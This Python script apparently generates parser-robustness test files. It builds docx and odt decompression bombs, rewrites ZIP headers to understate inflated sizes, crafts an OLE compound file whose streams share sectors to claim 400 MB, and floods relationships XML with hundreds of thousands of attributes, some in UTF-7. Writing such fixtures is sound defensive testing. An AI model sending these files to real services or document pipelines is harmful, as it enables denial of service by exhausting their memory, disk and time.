"""Office documents that cost a careless reader minutes or gigabytes: about
half a megabyte with one part that inflates to half a GiB (the docx's
relationships saying they hold 1,000 bytes), a compound file whose streams
share their sectors to say they hold 400 MB, and a docx whose relationships
carry 200,000 attributes on one element, or 600,000 in UTF-7 (where "=" is
written "+AD0-").

usage: hostile_packages.py KIND OUTPUT
KIND: docx-rels, docx-content-types, odt-mimetype, odt-content, doc-stream,
      docx-rels-attributes, docx-rels-utf7, odt-long-mimetype (300 bytes longer than its type)
"""
import struct
import sys
import zipfile

GIB = 1 << 30
PIECE = b" " * (1 << 20)

CONTENT_TYPES = (
    '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n'
    '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">'
    '<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>'
    '<Default Extension="xml" ContentType="application/xml"/>'
    '<Override PartName="/word/document.xml" ContentType='
    '"application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml"/>'
    "</Types>")
RELS_START = (
    '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n'
    '<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">'
    '<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/'
    'relationships/officeDocument" Target="word/document.xml"/>')
DOCUMENT = (
    '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n'
    '<w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main">'
    "<w:body><w:p><w:r><w:t>Xin chào</w:t></w:r></w:p></w:body></w:document>")
MIMETYPE = "application/vnd.oasis.opendocument.text"
MANIFEST = (
    '<?xml version="1.0" encoding="UTF-8"?>\n'
    '<manifest:manifest xmlns:manifest="urn:oasis:names:tc:opendocument:xmlns:manifest:1.0" '
    'manifest:version="1.2">'
    '<manifest:file-entry manifest:full-path="/" manifest:media-type="' + MIMETYPE + '"/>'
    '<manifest:file-entry manifest:full-path="content.xml" manifest:media-type="text/xml"/>'
    "</manifest:manifest>")
CONTENT_START = (
    '<?xml version="1.0" encoding="UTF-8"?>\n'
    '<office:document-content xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" '
    'office:version="1.2">')


def inflating(archive, name, start, end, size=GIB // 2):
    """An entry of `start`, `size` blanks and `end`, deflated."""
    info = zipfile.ZipInfo(name)
    info.compress_type = zipfile.ZIP_DEFLATED
    with archive.open(info, "w", force_zip64=True) as entry:
        entry.write(start.encode())
        for _ in range(size // len(PIECE)):
            entry.write(PIECE)
        entry.write(end.encode())


def understate(path, name, size):
    """Makes the package say that entry `name` holds `size` bytes, in its
    local header and its central directory alike."""
    with open(path, "r+b") as package:
        data = bytearray(package.read())
        # signature, offset of the size field, of the name length, of the name
        for signature, size_at, length_at, name_at in ((b"PK\x03\x04", 22, 26, 30),
                                                       (b"PK\x01\x02", 24, 28, 46)):
            at = data.find(signature)
            while at >= 0:
                name_length, extra_length = struct.unpack_from("<HH", data, at + length_at)
                start = at + name_at
                if bytes(data[start:start + name_length]) == name.encode():
                    if struct.unpack_from("<I", data, at + size_at)[0] == 0xFFFFFFFF:
                        extra = start + name_length
                        while extra < start + name_length + extra_length:
                            kind, length = struct.unpack_from("<HH", data, extra)
                            if kind == 1:  # ZIP64: the inflated size comes first
                                struct.pack_into("<Q", data, extra + 4, size)
                            extra += 4 + length
                    else:
                        struct.pack_into("<I", data, at + size_at, size)
                at = data.find(signature, at + 4)
        package.seek(0)
        package.write(data)


def docx(path, huge):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED, compresslevel=1) as archive:
        if huge == "content-types":
            inflating(archive, "[Content_Types].xml", CONTENT_TYPES[:-len("</Types>")], "</Types>")
        else:
            archive.writestr("[Content_Types].xml", CONTENT_TYPES)
        if huge == "rels":
            inflating(archive, "_rels/.rels", RELS_START, "</Relationships>")
        elif huge == "rels-attributes":
            attributes = "".join(' a%d=""' % i for i in range(200000))
            archive.writestr("_rels/.rels", RELS_START + "<Relationship" + attributes +
                             "/></Relationships>")
        elif huge == "rels-utf7":
            attributes = "".join(' a%d+AD0-""' % i for i in range(600000))
            start = RELS_START.replace("UTF-8", "UTF-7", 1)
            head, body = start.split("?>", 1)
            archive.writestr("_rels/.rels", head + "?>" + body.replace("=", "+AD0-") +
                             "<Relationship" + attributes + "/></Relationships>")
        else:
            archive.writestr("_rels/.rels", RELS_START + "</Relationships>")
        archive.writestr("word/document.xml", DOCUMENT)


def odt(path, huge):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED, compresslevel=1) as archive:
        if huge == "mimetype":
            inflating(archive, "mimetype", MIMETYPE, "")
        elif huge == "long-mimetype":
            archive.writestr(zipfile.ZipInfo("mimetype"), MIMETYPE + "x" * 300)
        else:
            archive.writestr(zipfile.ZipInfo("mimetype"), MIMETYPE)
        archive.writestr("META-INF/manifest.xml", MANIFEST)
        if huge == "content":
            inflating(archive, "content.xml", CONTENT_START, "</office:document-content>")
        else:
            archive.writestr("content.xml", CONTENT_START + "</office:document-content>")


def doc(path):
    """A compound file of about 400 KB whose 1,000 streams share one chain of
    sectors, so that together they say they hold 400 MB."""
    sector = 512
    free, end_of_chain, fat_mark = 0xFFFFFFFF, 0xFFFFFFFE, 0xFFFFFFFD
    streams = 1000
    data_sectors = 800
    directory_sectors = (streams + 1 + 3) // 4
    fat_sectors = 1
    while fat_sectors * (sector // 4) < fat_sectors + directory_sectors + data_sectors:
        fat_sectors += 1
    first_directory = fat_sectors
    first_data = first_directory + directory_sectors
    total = first_data + data_sectors

    fat = [fat_mark] * fat_sectors
    fat += [first_directory + i + 1 for i in range(directory_sectors - 1)] + [end_of_chain]
    fat += [first_data + i + 1 for i in range(data_sectors - 1)] + [end_of_chain]
    fat += [free] * (fat_sectors * (sector // 4) - total)

    header = bytearray(sector)
    header[0:8] = b"\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1"
    struct.pack_into("<HHHHH", header, 0x18, 0x3E, 3, 0xFFFE, 9, 6)
    struct.pack_into("<II", header, 0x2C, fat_sectors, first_directory)
    struct.pack_into("<I", header, 0x38, 4096)  # mini stream cutoff
    # no mini FAT, no DIFAT sectors
    struct.pack_into("<IIII", header, 0x3C, end_of_chain, 0, end_of_chain, 0)
    for i in range(109):
        struct.pack_into("<I", header, 0x4C + 4 * i, i if i < fat_sectors else free)

    def entry(name, kind, right, child, start, size):
        record = bytearray(128)
        encoded = (name + "\0").encode("utf-16-le")
        record[0:len(encoded)] = encoded
        struct.pack_into("<HBB", record, 64, len(encoded), kind, 1)
        struct.pack_into("<III", record, 68, free, right, child)
        struct.pack_into("<IQ", record, 116, start, size)
        return record

    directory = entry("Root Entry", 5, free, 1, end_of_chain, 0)
    for i in range(streams):
        right = i + 2 if i + 1 < streams else free
        directory += entry("S%04d" % i, 2, right, free, first_data, data_sectors * sector)
    directory += bytes(directory_sectors * sector - len(directory))
    with open(path, "wb") as out:
        out.write(bytes(header))
        out.write(struct.pack("<%dI" % len(fat), *fat))
        out.write(bytes(directory))
        out.write(bytes(data_sectors * sector))


def main():
    kind, path = sys.argv[1], sys.argv[2]
    if kind.startswith("docx-"):
        docx(path, kind[len("docx-"):])
        if kind == "docx-rels":
            # Its relationships say they are small: only counting what
            # inflates finds them out.
            understate(path, "_rels/.rels", 1000)
    elif kind.startswith("odt-"):
        odt(path, kind[len("odt-"):])
    elif kind == "doc-stream":
        doc(path)
    else:
        sys.exit("unknown kind " + kind)


if __name__ == "__main__":
    main()
